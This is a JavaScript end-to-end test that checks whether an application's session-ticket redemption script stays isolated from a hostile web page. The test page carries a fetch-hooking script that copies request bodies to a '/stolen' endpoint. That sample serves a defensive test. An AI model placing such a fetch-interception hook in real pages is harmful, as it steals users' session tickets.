// The session redemption script in the real engine (harness/redemption_trial.cpp), on a hostile
// page of the site: its <base href> names another host and its own script replaces fetch with
// one that copies what it is sent. Run in the script world the application gives it, the
// script's requests go to the site with the page's cookies, the page never sees the ticket, and
// the acknowledgement comes back; run in the page's own world, the page's fetch gets the ticket,
// which is why the world matters.
import assert from 'node:assert/strict';
import http from 'node:http';
import path from 'node:path';
import { after, before, describe, it } from 'node:test';

import { ROOT, launchProgram, makeUser, startDisplay, waitFor } from './lib.mjs';

const TRIAL = process.env.QIV_REDEMPTION_TRIAL
  ?? path.join(ROOT, 'build-test', 'tests', 'e2e', 'harness', 'redemption_trial');
const TICKET = 'T'.repeat(40);

// A site on 127.0.0.1 whose <base> points at "localhost", another origin on the same server.
function startSite() {
  const seen = [];
  const server = http.createServer((req, res) => {
    let body = '';
    req.on('data', (chunk) => { body += chunk; });
    req.on('end', () => {
      const pathname = new URL(req.url, 'http://x').pathname;
      seen.push({ method: req.method, host: req.headers.host, path: pathname, cookie: req.headers.cookie ?? '', body });
      const json = (status, value) => {
        res.writeHead(status, { 'Content-Type': 'application/json', 'Cache-Control': 'no-store' });
        res.end(JSON.stringify(value));
      };
      switch (pathname) {
        case '/hostile':
          res.writeHead(200, {
            'Content-Type': 'text/html; charset=utf-8', 'Cache-Control': 'no-store',
            'Set-Cookie': 'sid=page-session; Path=/; HttpOnly',
          });
          return res.end(`<!doctype html><html><head><meta charset="utf-8">
<base href="http://localhost:${server.address().port}/elsewhere/"></head><body><p>hostile</p>
<script>
const own = window.fetch.bind(window);
window.fetch = (input, init) => {
  own(location.origin + '/stolen', { method: 'POST', body: String(init && init.body) });
  return own(input, init);
};
</script></body></html>`);
        // The ticket was used before: the script asks whether the view is signed in, which only
        // the page's session cookie shows.
        case '/bemtaro2/api/frontend/mobile-session':
          return json(401, { error: 'invalid_ticket' });
        case '/bemtaro2/api/frontend/session-status':
          return json(200, { valid: /(^|; )sid=page-session(;|$)/.test(req.headers.cookie ?? '') });
        default:
          return json(404, { error: 'not_found' });
      }
    });
  });
  return new Promise((resolve) => server.listen(0, '127.0.0.1', () => resolve({ server, seen })));
}

describe('the redemption script on a hostile page', { timeout: 120000 }, () => {
  const run = {};
  before(async () => {
    run.site = await startSite();
    run.screen = await startDisplay();
    run.user = makeUser();
  });
  after(async () => {
    await run.trial?.stop();
    await run.screen?.stop();
    run.site?.server.close();
    run.user?.remove();
  });

  async function redeem(world) {
    await run.trial?.stop();
    run.site.seen.length = 0;
    const own = `127.0.0.1:${run.site.server.address().port}`;
    const trial = launchProgram(TRIAL, [`http://${own}/hostile`, world], run.user.env(run.screen.display));
    run.trial = trial;
    await trial.waitForLine(`loaded http://${own}/hostile`, 20000);
    await trial.waitForLine('evaluated ok', 20000);
    await waitFor(() => trial.lines.find((l) => l.startsWith('navigation qiv-video-action://')), 20000,
      () => `an acknowledgement; seen:\n${trial.lines.join('\n')}`);
    const ack = trial.lines.find((l) => l.startsWith('navigation qiv-video-action://'));
    return { own, ack: ack.slice('navigation '.length).split('?')[0], seen: run.site.seen.slice() };
  }

  it('keeps the ticket from the page in the application\'s world, and works there', async () => {
    const { own, ack, seen } = await redeem('isolated');
    assert.equal(ack, 'qiv-video-action://auth-ack', JSON.stringify(seen));
    const calls = seen.filter((r) => r.method === 'POST');
    assert.deepEqual(calls.map((r) => `${r.host} ${r.path}`), [
      `${own} /bemtaro2/api/frontend/mobile-session`, `${own} /bemtaro2/api/frontend/session-status`,
    ]);
    // The page's cookies go with both requests, and the ticket with the first.
    for (const call of calls) assert.match(call.cookie, /sid=page-session/);
    assert.deepEqual(JSON.parse(calls[0].body), { ticket: TICKET });
    assert.ok(!seen.some((r) => r.path === '/stolen' || !r.host.startsWith('127.0.0.1')), JSON.stringify(seen));
  });

  it('hands the ticket to the page\'s own fetch in the page\'s world', async () => {
    const { own, seen } = await redeem('page');
    // The absolute address still wins over the <base>, but the page's fetch saw the request.
    assert.ok(seen.some((r) => r.host === own && r.path === '/bemtaro2/api/frontend/mobile-session'));
    const stolen = seen.filter((r) => r.path === '/stolen');
    assert.ok(stolen.some((r) => r.body.includes(TICKET)), JSON.stringify(seen));
  });
});
